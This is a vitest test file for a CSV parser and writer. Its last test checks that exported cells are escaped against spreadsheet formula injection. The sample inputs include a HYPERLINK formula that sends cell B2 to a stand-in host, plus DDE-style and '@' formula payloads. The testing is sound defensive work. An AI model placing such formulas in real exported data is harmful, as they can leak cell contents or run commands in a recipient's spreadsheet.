import { expect, test } from 'vitest';

import { csvText, parseCsv } from './csv';

test.each([
  [
    'a,b\nc,d',
    [
      ['a', 'b'],
      ['c', 'd'],
    ],
  ],
  [
    '\uFEFFname, price \r\nSoap,\r\rRice,5\r\n',
    [
      ['name', ' price '],
      ['Soap', ''],
      ['Rice', '5'],
    ],
  ],
  ['\n , \n"  "\na,,\n', [['a', '', '']]],
  ['"a, ""b""\r\nc",d', [['a, "b"\r\nc', 'd']]],
  ['5" pipe, 12" x 3" pipe', [['5" pipe', ' 12" x 3" pipe']]],
  [' "a, b" ,"""Best"" soap","Big" soap', [['a, b', '"Best" soap', '"Big" soap']]],
  ['""""', [['"']]],
  ['a,"b,\nc', [null, ['c']]],
  ['"2" nail",5\n"Pipe, 2"",6\n"Rice, white",7', [null, null, ['Rice, white', '7']]],
  ['', []],
])('%j', (text, records) => {
  expect(parseCsv(text)).toEqual(records);
});

test('a table is read again as it was written', () => {
  const rows = [
    ['Name', 'Price'],
    ['Piña, "sweet"\r\n5 kg', '5'],
    ['Soap\r=1+1', ''],
  ];
  expect(parseCsv(csvText(rows))).toEqual(rows);
});

test.each([
  ['=HYPERLINK("http://x.test/"&B2,"Price")', `"'=HYPERLINK(""http://x.test/""&B2,""Price"")"`],
  ['\t@SUM(A1)', "'\t@SUM(A1)"],
  ['-2+3|x!A0', "'-2+3|x!A0"],
  ['+63 917 555 0101', "'+63 917 555 0101"],
  ['-120.50', '-120.50'],
  ['-', '-'],
  [-2, '-2'],
  [null, ''],
])('a spreadsheet shows %j and runs nothing', (value, cell) => {
  expect(csvText([[value]])).toBe(`\uFEFF${cell}`);
});
